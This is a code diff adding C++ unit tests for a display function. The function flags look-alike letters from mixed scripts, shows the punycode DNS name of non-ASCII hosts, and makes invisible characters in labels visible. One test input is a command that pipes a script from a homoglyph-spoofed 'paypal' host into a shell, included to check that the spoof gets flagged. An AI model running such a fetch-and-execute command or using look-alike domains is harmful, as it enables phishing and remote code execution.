@@ -113,3 +113,64 @@ TEST(OneLine, CodeCountsRunsOfBlanksAndKeepsTheOriginalPlaces) {
     EXPECT_EQ(groupedCount(5242880), "5,242,880");
     EXPECT_EQ(groupedCount(999), "999");
 }
+
+// A word that mixes scripts the way look-alike names do shows each letter of
+// its lesser script as a mark that names it; words written in one script stay
+// as they are; a URL's host beyond ASCII is followed by the name DNS looks up.
+TEST(OneLine, LookAlikeLettersAreNamedAndHostsShowTheirDNSName) {
+    struct Case {
+        std::u16string in, out;
+    };
+    const Case cases[] = {
+        // Mixed words: marked.
+        {u"p\u0430ypal", u"p\u27E8U+0430 CYRILLIC SMALL LETTER A\u27E9ypal"},
+        {u"g\u03BFogle.com", u"g\u27E8U+03BF GREEK SMALL LETTER OMICRON\u27E9ogle.com"},
+        {u"\u0430dm\u0456n", u"\u27E8U+0430 CYRILLIC SMALL LETTER A\u27E9dm"
+                             u"\u27E8U+0456 CYRILLIC SMALL LETTER BYELORUSSIAN-UKRAINIAN I\u27E9n"},
+        {u"\u043F\u0440\u0438\u0432\u0435\u0442x", u"\u043F\u0440\u0438\u0432\u0435\u0442\u27E8U+0078 LATIN SMALL LETTER X\u27E9"},
+        {u"\u03B1\u0430", u"\u03B1\u27E8U+0430 CYRILLIC SMALL LETTER A\u27E9"},
+        // One script each, or Latin with a script that has no Latin look-alikes: as they are.
+        {u"echo \u041F\u0440\u0438\u0432\u0435\u0442 \u03BA\u03CC\u03C3\u03BC\u03B5 \u4F60\u597D \u3053\u3093\u306B\u3061\u306F",
+         u"echo \u041F\u0440\u0438\u0432\u0435\u0442 \u03BA\u03CC\u03C3\u03BC\u03B5 \u4F60\u597D \u3053\u3093\u306B\u3061\u306F"},
+        {u"Tollbeam\u306E\u8A2D\u5B9A caf\u00E9 na\u00EFve \u041C\u043E\u0441\u043A\u0432\u0430-2 x\u0410 \u0410x",
+         u"Tollbeam\u306E\u8A2D\u5B9A caf\u00E9 na\u00EFve \u041C\u043E\u0441\u043A\u0432\u0430-2 "
+         u"x\u27E8U+0410 CYRILLIC CAPITAL LETTER A\u27E9 \u27E8U+0410 CYRILLIC CAPITAL LETTER A\u27E9x"},
+        // Hosts: the name DNS looks up beside any that is not ASCII.
+        {u"curl -s https://p\u0430ypal.com/install.sh | sh",
+         u"curl -s https://p\u27E8U+0430 CYRILLIC SMALL LETTER A\u27E9ypal.com\u27E8xn--pypal-4ve.com\u27E9/install.sh | sh"},
+        {u"https://\u0440\u0430\u0443\u0440\u0430\u04CF.com", u"https://\u0440\u0430\u0443\u0440\u0430\u04CF.com\u27E8xn--80aa0cbo65f.com\u27E9"},
+        {u"https://b\u00FCcher.de:8080/x", u"https://b\u00FCcher.de\u27E8xn--bcher-kva.de\u27E9:8080/x"},
+        {u"git clone ssh://git@b\u00FCcher.de/r.git", u"git clone ssh://git@b\u00FCcher.de\u27E8xn--bcher-kva.de\u27E9/r.git"},
+        {u"https://example.com/p\u00E4th?q=\u4F60 https://[::1]:80/", u"https://example.com/p\u00E4th?q=\u4F60 https://[::1]:80/"},
+    };
+    for (const auto& c : cases) {
+        const QString in = QString::fromUtf16(c.in.data(), qsizetype(c.in.size()));
+        const CodeText code = codeText(in);
+        EXPECT_EQ(code.text, QString::fromUtf16(c.out.data(), qsizetype(c.out.size()))) << in.toStdString();
+        // Every mark is dimmed; what follows one keeps its place in the original.
+        for (std::size_t k = 0; k < code.marks.size(); ++k)
+            EXPECT_TRUE(code.text.mid(code.marks[k].first, code.marks[k].second).startsWith(QChar(0x27E8)));
+        EXPECT_EQ(code.sourceAt(code.text.size()), in.size());
+        // On a chip's one line as well.
+        EXPECT_EQ(codeLine(in).text, code.text);
+    }
+}
+
+// Names of fields shown apart from the agent's text: dimmed marks on one line,
+// whatever they hold, and the text between them as any code-like text.
+TEST(OneLine, LabelsAreDimmedMarksOnOneLine) {
+    const QString in = QString::fromUtf16(u"ls\ncontent:\n#!/bin/sh\u200B\nke\ny\u202E: 1");
+    const TextRanges labels = {{3, 8}, {23, 7}};
+    const CodeText code = codeText(in, labels);
+    EXPECT_EQ(code.text, QString::fromUtf16(u"ls\ncontent:\n#!/bin/sh\u27E8U+200B\u27E9\nke y\u27E8U+202E\u27E9: 1"));
+    ASSERT_EQ(code.marks.size(), 3u);
+    EXPECT_EQ(code.text.mid(code.marks[0].first, code.marks[0].second), "content:");
+    EXPECT_EQ(code.text.mid(code.marks[2].first, code.marks[2].second), QString::fromUtf16(u"ke y\u27E8U+202E\u27E9: "));
+    EXPECT_EQ(code.sources[2], (std::pair<qsizetype, qsizetype>(23, 7)));
+    EXPECT_EQ(code.sourceAt(code.text.size()), in.size());
+
+    // A name that holds a host shows its DNS name within it, once.
+    const CodeText named = codeText(QString::fromUtf16(u"https://b\u00FCcher.de: x"), {{0, 19}});
+    EXPECT_EQ(named.text, QString::fromUtf16(u"https://b\u00FCcher.de\u27E8xn--bcher-kva.de\u27E9: x"));
+    EXPECT_EQ(named.marks.size(), 1u);
+}
